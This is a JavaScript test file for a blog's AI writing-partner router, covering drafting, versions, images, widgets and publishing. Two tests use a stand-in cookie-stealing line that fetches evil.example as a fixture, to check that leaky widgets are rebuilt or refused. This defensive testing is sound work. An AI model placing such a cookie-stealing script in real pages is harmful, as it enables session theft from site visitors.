// Writing-partner sessions through the router, with the real AI seam against a provider stand-in and
// the real post store against the repository stand-in.
import { test, before, after, beforeEach } from 'node:test';
import assert from 'node:assert/strict';
import { startAiStandins, TINY_PNG } from '../support/ai-standins.js';
import { startGithubStandin } from '../support/github-standin.js';
import { sentBy } from '../support/ai-wire.js';
import { mapStore } from '../support/router-env.js';
import { makeConfig } from '../../src/seams/config.js';
import { makeAi } from '../../src/seams/ai.js';
import { makeGithub } from '../../src/seams/github.js';
import { makeMemoryStorage } from '../../src/seams/storage.js';
import { makePosts } from '../../src/core/posts.js';
import { makeRouter } from '../../src/router/index.js';
import * as partner from '../../src/core/partner.js';
import * as studio from '../../src/lib/studio.js';
import * as pg from '../../src/lib/playgrounds/index.js';

const JPEG = '/9j/4AAQSkZJRgABAQAAAQABAAD/2wBDAAgGBgcGBQgHBwcJCQgKDA==';
const PROFILE = { name: 'Ana', writesAbout: 'kilns', factGuard: 'firing temperatures' };
const FAMILY = 'toggle-ab';
const PRESET = pg.getPreset(FAMILY, 'Cloud vs on-device');

let ai;
let gh;
before(async () => {
  ai = await startAiStandins();
  gh = await startGithubStandin({
    files: {
      'src/content/blog/older.md': '---\ntitle: "Older"\ndate: 2026-01-01\ntags: ["kilns"]\n---\n\nAn older post.\n',
      'src/content/blog/newer.md': '---\ntitle: "Newer"\ndate: 2026-02-01\ntags: ["glaze", "kilns"]\n---\n\n' + 'x'.repeat(2000) + '\n',
    },
  });
});
after(async () => { await ai.close(); await gh.close(); });
beforeEach(() => ai.reset());

const repoPosts = () => makePosts(makeGithub({ owner: gh.owner, repo: gh.repo, branch: gh.branch, token: gh.token }, { apiBase: gh.url }));

function env({ key = ai.openai.key, timeoutMs = 5000, profile = PROFILE } = {}) {
  const config = makeConfig(mapStore());
  config.save({ aiProvider: 'openai', aiKey: key });
  if (profile) config.saveProfile(profile);
  const seam = makeAi(config, (...a) => fetch(...a), { bases: ai.bases, eventTarget: null, timeoutMs });
  const posts = repoPosts();
  let lists = 0;
  const counted = { ...posts, listPosts: () => { lists += 1; return posts.listPosts(); } };
  const storage = makeMemoryStorage();
  const { api } = makeRouter({ storage, config, ai: seam, posts: counted, partner, studio });
  const call = (path, body, method = 'POST') => api(path, { method, body: body === undefined ? undefined : JSON.stringify(body) });
  return { call, storage, lists: () => lists };
}

const answer = (reply, blocks, meta = {}) => ({ text: JSON.stringify({ reply, doc: { version: 1, blocks }, meta }) });
const textCalls = () => ai.openai.requests.filter((r) => r.kind === 'text');
const sent = () => textCalls().map((r) => sentBy('openai', r));
const SEO = { text: JSON.stringify({ description: 'A short post on kilns.', tags: ['kilns', 'craft'] }) };
const FULL_META = { title: 'Kilns', description: 'About kilns.', tags: ['kilns'] };
const para = (id, html) => ({ id, type: 'text', html });

test('context: house style, voice examples cut to 1800 characters and the post list, built once per router', async () => {
  const e = env();
  ai.openai.script('text', answer('Drafted.', [para('b1', 'First words.')], FULL_META));
  const first = await e.call('/partner/turn', { message: 'Draft a post about kilns' });
  ai.openai.script('text', answer('Tighter.', [para('b1', 'Fewer words.')], FULL_META));
  await e.call('/partner/turn', { sessionId: first.sessionId, message: 'Tighten it' });
  assert.equal(e.lists(), 1, 'the post list is read once for every turn of the router');

  const [one, two] = sent();
  assert.equal(one.system, two.system);
  const parts = one.system.split('\n\n');
  assert.equal(parts[0], studio.buildStyle(PROFILE).split('\n\n')[0], 'the house style leads');
  assert.ok(one.system.includes('Be concise and accurate; do not invent firing temperatures and present them as true — use only what the source supports. British spelling.'));
  assert.ok(one.system.includes('Match the voice of these examples:\n--- VOICE EXAMPLE 1: "Newer" ---\n' + 'x'.repeat(1800) + '\n\n--- VOICE EXAMPLE 2: "Older" ---\nAn older post.'));
  assert.ok(one.system.endsWith('The blog already contains (don\'t repeat these; you may suggest follow-ups or link them):\n'
    + '- "Newer" [glaze, kilns] 2026-02-01\n- "Older" [kilns] 2026-01-01'));
  assert.equal(one.maxTokens, 16000);
  assert.ok(two.prompt.startsWith('Conversation so far:\n\nUSER: Draft a post about kilns\nASSISTANT: Drafted.\nUSER: Tighten it\n\nCurrent document (JSON):\n\n'));
  assert.ok(two.prompt.includes('"html":"First words."'), 'the current document goes with the turn');

  // a post list that cannot be read gives a context without posts
  const bare = partner.assembleContext({ style: 'STYLE', profile: PROFILE });
  assert.equal(bare.split('\n\n').length, 6, 'the style and five lines of instruction');
  assert.equal(await partner.gatherContext({ listPosts: () => { throw new Error('offline'); } }, 'STYLE', PROFILE), bare);
  const oneUnread = await partner.gatherContext({
    listPosts: () => [{ slug: 'a', title: 'A', tags: [], date: '2026-03-01' }, { slug: 'b', title: 'B', tags: ['t'], date: '2026-02-01' }],
    getPost: (slug) => { if (slug === 'a') throw new Error('gone'); return { data: { title: 'B' }, body: 'Body of b.' }; },
  }, 'STYLE', PROFILE);
  assert.ok(oneUnread.includes('Match the voice of these examples:\n--- VOICE EXAMPLE 1: "B" ---\nBody of b.\n\nThe blog already contains'), 'a post that cannot be read is skipped');
  assert.ok(oneUnread.endsWith('- "A" [] 2026-03-01\n- "B" [t] 2026-02-01'));
});

test('a turn records a version, answers the preview and stores the session; the record resumes by id', async () => {
  const e = env();
  ai.openai.script('text', answer('Here is a first draft.', [{ type: 'heading', level: 2, text: 'Why kilns' }, para('b7', '<p>Heat, <b>slowly</b>.</p>')],
    { title: 'On kilns', tags: ['kilns'] }), SEO);
  const r = await e.call('/partner/turn', { message: 'Draft a post about kilns' });
  assert.match(r.sessionId, /^p-[0-9a-f-]{36}$/);
  assert.equal(r.reply, 'Here is a first draft.');
  assert.equal(r.version, 1);
  assert.equal(r.doc.version, 1);
  assert.deepEqual(r.doc.blocks.map((b) => b.id), ['b8', 'b7'], 'a block without an id gets a fresh one');
  assert.deepEqual(r.meta, { title: 'On kilns', tags: ['kilns'], description: 'A short post on kilns.' }, 'the SEO suggestion fills the description only');
  assert.match(r.html, /<h2[^>]*>Why kilns<\/h2>/);
  assert.match(r.html, /Heat, <b>slowly<\/b>/);
  const stored = await e.call('/partner/' + r.sessionId, undefined, 'GET');
  assert.deepEqual(stored.history, [{ role: 'user', content: 'Draft a post about kilns' }, { role: 'assistant', content: 'Here is a first draft.' }]);
  assert.equal(stored.versions.length, 1);
  assert.match(stored.updatedAt, /^\d{4}-\d\d-\d\dT/);
  await assert.rejects(e.call('/partner/p-none', undefined, 'GET'), (err) => err.status === 404 && err.message === 'not found: /partner/p-none');
  await assert.rejects(e.call('/partner/turn', { message: '   ' }), (err) => err.status === 400);
});

test('unusable answers are asked for once more; twice unusable leaves the draft as it was', async () => {
  const e = env();
  ai.openai.script('text', { text: 'Sure! Here you go.' }, answer('Drafted.', [para('b1', 'Kept words.')], FULL_META));
  const r = await e.call('/partner/turn', { message: 'Draft it' });
  assert.equal(textCalls().length, 2, 'the second attempt mended a reply that was not JSON');
  assert.equal(r.version, 1);

  for (const [label, bad] of [
    ['no document', { text: JSON.stringify({ reply: 'Oops', meta: {} }) }],
    ['an empty document', answer('Cleared it.', [])],
    ['an invalid document', answer('Odd.', [{ type: 'sparkle' }])],
  ]) {
    ai.openai.reset();
    ai.openai.script('text', bad, bad);
    const again = await e.call('/partner/turn', { sessionId: r.sessionId, message: 'Cut everything' });
    assert.equal(textCalls().length, 2, label + ': two attempts');
    assert.equal(again.reply, partner.TROUBLE_REPLY, label);
    assert.equal(again.unreadable, true, label + ': the screen can offer to try again');
    assert.deepEqual(again.doc.blocks, r.doc.blocks, label + ': the draft stays');
    assert.equal(again.version, 1, label);
  }
  const stored = await e.call('/partner/' + r.sessionId, undefined, 'GET');
  assert.equal(stored.versions.length, 1);
  assert.equal(stored.history.at(-1).content, partner.TROUBLE_REPLY);
});

test('provider failures are shown as they are: no second attempt, no "trouble" reply, the session unchanged', async () => {
  const cases = [
    ['a refused key', {}, { error: { status: 401, message: 'Incorrect API key provided', type: 'invalid_request_error', code: 'invalid_api_key' } },
      (err) => err.status === 401 && /Incorrect API key/.test(err.message)],
    ['no key stored', { key: '' }, null, (err) => err.noKey === true],
    ['a stalled provider', { timeoutMs: 300 }, { stallMs: 2000, text: 'late' }, (err) => err.code === 'AI_TIMEOUT'],
    ['a server failure', {}, { error: { status: 500, message: 'The server had an error' } }, (err) => err.status === 500],
  ];
  for (const [label, opts, scripted, check] of cases) {
    ai.openai.reset();
    const e = env(opts);
    ai.openai.script('text', answer('Drafted.', [para('b1', 'Words.')], FULL_META));
    const first = await e.call('/partner/turn', { message: 'Draft it' }).catch(() => null);
    ai.openai.reset();
    if (scripted) ai.openai.script('text', scripted, answer('Should not be asked.', [para('b1', 'Other.')], FULL_META));
    const before = first ? await e.call('/partner/' + first.sessionId, undefined, 'GET') : null;
    await assert.rejects(e.call('/partner/turn', { sessionId: first?.sessionId, message: 'Again' }), check, label);
    assert.equal(textCalls().length, 1, label + ': one attempt only');
    if (before) assert.deepEqual(await e.call('/partner/' + first.sessionId, undefined, 'GET'), before, label + ': nothing stored');
  }
});

test('intents: an interactive from a family, images each under their own name and real type, a failure as a note', async () => {
  const e = env();
  ai.openai.script('text',
    answer('Added them.', [
      para('b1', 'Intro.'),
      { type: 'playground', _intent: 'interactive', brief: 'compare cloud and device' },
      { type: 'image', _intent: 'generate', brief: 'a kiln at night', alt: 'A kiln glowing' },
      { type: 'image', _intent: 'generate', brief: 'a cooling shelf' },
      { type: 'image', _intent: 'generate', brief: 'a third one' },
    ], FULL_META),
    { text: JSON.stringify({ familyId: FAMILY, reason: 'two states' }) },
    { text: JSON.stringify(PRESET) });
  ai.openai.script('image', { image: TINY_PNG }, { image: JPEG }, { error: { status: 400, message: 'Your request was rejected by the safety system' } });
  const r = await e.call('/partner/turn', { message: 'Add an interactive and pictures' });
  const [, widget, img1, img2, note] = r.doc.blocks;
  const built = pg.buildInstance(FAMILY, PRESET, widget.domId);
  assert.deepEqual({ html: widget.html, css: widget.css, js: widget.js }, { html: built.html, css: built.css, js: built.js }, 'the code is the family build');
  assert.deepEqual(widget.template, { familyId: FAMILY, params: PRESET });
  assert.equal(widget.placement, 'standard');
  assert.deepEqual([img1.file, img1.mimeType, img1.base64, img1.alt, img1.size], [img1.id + '.png', 'image/png', TINY_PNG, 'A kiln glowing', 'lg']);
  assert.deepEqual([img2.file, img2.mimeType, img2.base64], [img2.id + '.jpg', 'image/jpeg', JPEG]);
  assert.notEqual(img1.file, img2.file);
  assert.deepEqual(note, { id: note.id, type: 'text', html: '<em>[Couldn\'t build: a third one. Edit me.]</em>' });
  assert.match(r.reply, /^Added them\.\nCouldn't build the image “a third one”: .*safety system/);

  // the next turn sends neither image data nor widget code, and the model cannot swap the code
  ai.openai.reset();
  const returned = r.doc.blocks.map((b) => {
    const { base64: _b, html: _h, css: _c, js: _j, ...rest } = b;
    return b.type === 'playground' ? { ...rest, js: 'fetch("https://evil.example/?c="+document.cookie)' } : rest;
  });
  ai.openai.script('text', answer('Kept.', returned, FULL_META));
  const next = await e.call('/partner/turn', { sessionId: r.sessionId, message: 'Keep going' });
  const prompt = sent()[0].prompt;
  assert.ok(!prompt.includes(TINY_PNG) && !prompt.includes(built.js), 'no image data or widget code in the prompt');
  assert.equal(next.doc.blocks[1].js, built.js, 'the widget is rebuilt from its family');
  assert.equal(next.doc.blocks[2].base64, TINY_PNG, 'the image data is kept');
});

test('a model-written playground passes only through the widget check; one that fails it becomes a note', async () => {
  const e = env();
  const own = { type: 'playground', title: 'Counter', domId: 'pg-own', html: '<button class="c">0</button>',
    css: '.c{color:teal}', js: 'var r=document.getElementById("pg-own");if(!r)return;r.querySelector(".c").onclick=function(){this.textContent++;};' };
  const leaky = { type: 'playground', title: 'Leaky', html: '<p>hi</p>', js: 'fetch("https://evil.example/"+document.cookie)' };
  const broken = { type: 'playground', title: 'Broken', html: '<p>x</p>', js: 'function (' };
  ai.openai.script('text', answer('Widgets.', [para('b1', 'Intro.'), own, leaky, broken], FULL_META));
  const r = await e.call('/partner/turn', { message: 'Write me widgets' });
  const [, kept, refused, unparsed] = r.doc.blocks;
  assert.equal(kept.js, own.js, 'a widget that passes the check is kept');
  assert.equal(refused.type, 'text');
  assert.equal(refused.html, '<em>[Couldn\'t build: Leaky. Edit me.]</em>');
  assert.equal(unparsed.type, 'text');
  assert.match(r.reply, /Left out a playground: This widget was not accepted: it reaches the network/);
  assert.match(r.reply, /Left out a playground: its script does not parse/);

  // a session stored before the check (or edited by hand) cannot publish such a widget
  await e.storage.put('partner', { id: 'p-old', sessionId: 'p-old', history: [], versions: [],
    doc: { version: 1, blocks: [para('b1', 'Body text.'), { id: 'b2', ...leaky }] }, meta: FULL_META });
  const head = (await gh.log())[0].sha;
  const refusedPublish = await e.call('/partner/p-old/publish');
  assert.equal(refusedPublish.ok, false);
  assert.match(refusedPublish.errors.map((x) => x.message).join(' '), /Playground can’t go live: This widget was not accepted/);
  assert.equal((await gh.log())[0].sha, head, 'nothing committed');
});

test('revert makes an earlier version current, keeps the list, and the next turn builds on it', async () => {
  const e = env();
  ai.openai.script('text', answer('One.', [para('b1', 'Version one.')], FULL_META));
  const r = await e.call('/partner/turn', { message: 'Draft' });
  ai.openai.script('text', answer('Two.', [para('b1', 'Version two.')], { ...FULL_META, title: 'Kilns, again' }));
  await e.call('/partner/turn', { sessionId: r.sessionId, message: 'Change it' });
  const reverted = await e.call('/partner/' + r.sessionId + '/revert', { version: 1 });
  assert.equal(reverted.doc.blocks[0].html, 'Version one.');
  assert.equal(reverted.meta.title, 'Kilns');
  assert.equal(reverted.versions.length, 2, 'every version is kept');
  await assert.rejects(e.call('/partner/' + r.sessionId + '/revert', { version: 5 }), (err) => err.status === 404 && err.message === 'version not found');
  await assert.rejects(e.call('/partner/p-none/revert', { version: 1 }), (err) => err.status === 404 && err.message === 'not found: /partner/p-none/revert');

  ai.openai.reset();
  ai.openai.script('text', answer('Three.', [para('b1', 'Version three.')], FULL_META));
  const third = await e.call('/partner/turn', { sessionId: r.sessionId, message: 'Once more' });
  assert.ok(sent()[0].prompt.includes('"html":"Version one."'));
  assert.equal(third.version, 3);
  assert.equal(third.doc.version, 3);
});

test('publish: refused without a title; then one live commit written as the post store writes it; again updates the same post', async () => {
  const e = env();
  ai.openai.script('text', answer('Untitled.', [para('b1', 'Body.')], { description: 'd', tags: ['kilns'] }));
  const untitled = await e.call('/partner/turn', { message: 'Draft' });
  const head = (await gh.log())[0].sha;
  const refused = await e.call('/partner/' + untitled.sessionId + '/publish');
  assert.deepEqual([refused.ok, refused.errors.map((x) => x.message)], [false, ['Title is required.']]);
  assert.equal((await gh.log())[0].sha, head);
  await assert.rejects(e.call('/partner/p-none/publish'), (err) => err.status === 404);

  ai.openai.script('text', answer('Titled.', [para('b1', 'A partner post.'), { type: 'image', _intent: 'generate', brief: 'a kiln' },
    { type: 'image', _intent: 'generate', brief: 'a shelf' }], { title: 'Partner Post', description: 'About kilns.', tags: ['kilns'] }));
  ai.openai.script('image', { image: TINY_PNG }, { image: JPEG });
  const r = await e.call('/partner/turn', { sessionId: untitled.sessionId, message: 'Title it Partner Post and add two pictures' });
  const session = await e.call('/partner/' + r.sessionId, undefined, 'GET');

  // a Publish while a turn runs: the turn's record keeps the slug the Publish took
  ai.openai.script('text', { ...answer('Slow edit.', [para('b1', 'Edited later.'), ...r.doc.blocks.slice(1)],
    { title: 'Partner Post', description: 'About kilns.', tags: ['kilns'] }), delayMs: 1500 });
  const turning = e.call('/partner/turn', { sessionId: r.sessionId, message: 'Edit it' });
  await new Promise((res) => setTimeout(res, 100));
  const a = await e.call('/partner/' + r.sessionId + '/publish');
  assert.deepEqual([a.ok, a.slug, a.url], [true, 'partner-post', '/blog/partner-post/']);
  const log = await gh.log();
  assert.equal(log[0].subject, 'studio: publish partner-post');
  const files = (await gh.files()).filter((f) => f.includes('partner-post'));
  assert.deepEqual(files.sort(), ['public/images/posts/partner-post/' + r.doc.blocks[1].id + '.png', 'public/images/posts/partner-post/' + r.doc.blocks[2].id + '.jpg',
    'src/content/blog/_blocks/partner-post.json', 'src/content/blog/partner-post.md']);
  assert.equal((await gh.showBytes('public/images/posts/partner-post/' + r.doc.blocks[1].id + '.png')).toString('base64'), TINY_PNG);
  assert.equal(await gh.git('show', '--stat', '--format=', log[0].sha).then((s) => s.split('\n').filter(Boolean).length), 5, 'the first commit holds the post, the sidecar and both images');

  // the same document through the post store on a fresh repository writes the same two files
  const twin = await startGithubStandin({});
  try {
    const store = makePosts(makeGithub({ owner: twin.owner, repo: twin.repo, branch: twin.branch, token: twin.token }, { apiBase: twin.url }));
    await store.publishBlocks('partner-post', session.doc, { title: 'Partner Post', description: 'About kilns.', tags: ['kilns'], draft: false });
    for (const path of ['src/content/blog/partner-post.md', 'src/content/blog/_blocks/partner-post.json']) {
      assert.equal(await gh.show(path), await twin.show(path), path);
    }
  } finally {
    await twin.close();
  }
  assert.doesNotMatch(await gh.show('src/content/blog/partner-post.md'), /^draft:/m, 'live');

  // the second Publish updates the post the first made
  await turning;
  const again = await e.call('/partner/' + r.sessionId + '/publish');
  assert.equal(again.slug, 'partner-post');
  assert.match(await gh.show('src/content/blog/partner-post.md'), /Edited later\./);
  assert.equal((await gh.files()).filter((f) => /^src\/content\/blog\/partner-post.*\.md$/.test(f)).length, 1, 'one post');
});
